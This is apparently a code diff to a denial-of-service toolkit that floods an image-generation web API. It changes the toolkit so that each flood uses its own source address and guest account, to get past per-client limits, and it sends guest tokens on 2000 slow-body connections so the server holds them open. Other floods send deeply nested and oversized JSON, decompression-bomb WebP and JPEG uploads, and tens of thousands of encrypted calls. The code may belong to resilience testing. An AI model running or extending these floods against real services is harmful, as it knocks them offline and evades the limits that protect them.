@@ -18,6 +18,8 @@ export interface FloodTarget {
 
 export interface Flood {
   name: string;
+  /** The address it floods from (set by makeFloods). */
+  from?: string;
   /** Floods until `deadline` (a `performance.now()` time) at the latest; answers what became of it. */
   run(deadline: number): Promise<string>;
 }
@@ -137,11 +139,12 @@ function progressiveJpeg(): Promise<Buffer> {
  */
 function slowBodies(target: FloodTarget, count: number): Flood {
   return {
-    name: `${count} slow-body connections`,
+    name: `${count} slow-body connections, signed in`,
     run: async (deadline) => {
       const url = new URL(target.origin);
+      // Signed in, so that the server waits for the body rather than refusing the caller at once.
       const head =
-        `POST ${apiPath("aiSd/txt2ImgSdPic")} HTTP/1.1\r\nHost: ${url.host}\r\n` +
+        `POST ${apiPath("aiSd/txt2ImgSdPic")} HTTP/1.1\r\nHost: ${url.host}\r\ntoken: ${target.guest.headers.token}\r\n` +
         "Content-Type: application/json; charset=utf-8\r\nContent-Length: 1000000\r\n\r\n{";
       const tally = new Tally();
       const sockets: net.Socket[] = [];
@@ -219,42 +222,59 @@ function encryptedCalls(target: FloodTarget, max: number, connections: number): 
   };
 }
 
-/** Every flood against `target`, with the pictures and bodies they send made beforehand. */
-export async function makeFloods(target: FloodTarget): Promise<Flood[]> {
+/** How many floods `makeFloods` makes: the targets it needs, one each. */
+export const FLOOD_COUNT = 7;
+
+/**
+ * Every flood, each against its own target (an address and a guest of its own, so that no flood
+ * finds the limits already spent by the one before), with the pictures and bodies made beforehand.
+ */
+export async function makeFloods(targets: FloodTarget[]): Promise<Flood[]> {
+  if (targets.length !== FLOOD_COUNT) throw new Error(`makeFloods needs ${FLOOD_COUNT} targets`);
+  const [deep, flat, ciphertexts, webp, jpeg, slow, calls] = targets as [
+    FloodTarget,
+    FloodTarget,
+    FloodTarget,
+    FloodTarget,
+    FloodTarget,
+    FloodTarget,
+    FloodTarget,
+  ];
   const generate = (body: Buffer) => ({ relative: "aiSd/txt2ImgSdPic", body });
-  const upload = async (file: Promise<Buffer>, filename: string, type: string) => ({
+  const upload = async (target: FloodTarget, file: Promise<Buffer>, filename: string, type: string) => ({
     relative: "fupload/upload",
     body: multipartFile(await file, filename, type),
     headers: { ...target.guest.headers, "Content-Type": `multipart/form-data; boundary=${BOUNDARY}` },
   });
-  const feedback = { relative: "users/feedback", body: longCiphertext(target.guest, 64_000) };
-  return [
+  const feedback = { relative: "users/feedback", body: longCiphertext(ciphertexts.guest, 64_000) };
+  const floods = [
     postFlood(
       "18 MB JSON, 9,000,000 levels deep, no token",
-      target,
+      deep,
       { parallel: 2, max: 8 },
       generate(deepJson(9_000_000)),
     ),
-    postFlood("flat 20 MB JSON, no token", target, { parallel: 4, max: 100 }, generate(flatJson(20_000_000))),
+    postFlood("flat 20 MB JSON, no token", flat, { parallel: 4, max: 100 }, generate(flatJson(20_000_000))),
     postFlood(
       "64,000-character ciphertexts to feedback, 50 at a time, no token",
-      target,
+      ciphertexts,
       { parallel: 50, max: 1000 },
       feedback,
     ),
     postFlood(
       "8 parallel uploads of a WebP declaring 8192 x 4882",
-      target,
+      webp,
       { parallel: 8, max: 64 },
-      await upload(webpBomb(), "bomb.webp", "image/webp"),
+      await upload(webp, webpBomb(), "bomb.webp", "image/webp"),
     ),
     postFlood(
       "8 parallel uploads of a 40 MP progressive JPEG",
-      target,
+      jpeg,
       { parallel: 8, max: 64 },
-      await upload(progressiveJpeg(), "bomb.jpg", "image/jpeg"),
+      await upload(jpeg, progressiveJpeg(), "bomb.jpg", "image/jpeg"),
     ),
-    slowBodies(target, 2000),
-    encryptedCalls(target, 30_000, 64),
+    slowBodies(slow, 2000),
+    encryptedCalls(calls, 30_000, 64),
   ];
+  return floods.map((flood, i) => ({ ...flood, from: targets[i]!.localAddress }));
 }
